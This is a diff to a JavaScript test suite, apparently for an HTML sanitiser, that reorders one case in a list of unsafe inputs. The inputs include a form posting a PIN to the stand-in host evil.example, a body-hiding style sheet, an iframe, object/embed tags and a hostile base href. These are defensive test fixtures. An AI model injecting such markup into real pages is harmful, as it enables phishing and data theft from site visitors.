@@ -25,7 +25,7 @@ describe('unsafe', () => {
       '<form action="https://evil.example/steal"><input name="pin"><button>Go</button></form>',
       /<form|<input|<button|evil\.example/,
     ],
-    ['a style sheet', '<style>body { display: none }</style><p>Hi</p>', /<style|display/],
+    ['a style sheet after the text', '<p>Hi</p><style>body { display: none }</style>', /<style|display/],
     ['a frame', '<iframe src="https://evil.example"></iframe>', /<iframe|evil/],
     ['an object', '<object data="x.swf"></object><embed src="y.swf">', /<object|<embed/],
     ['a base address', '<base href="https://evil.example/">', /<base|evil/],
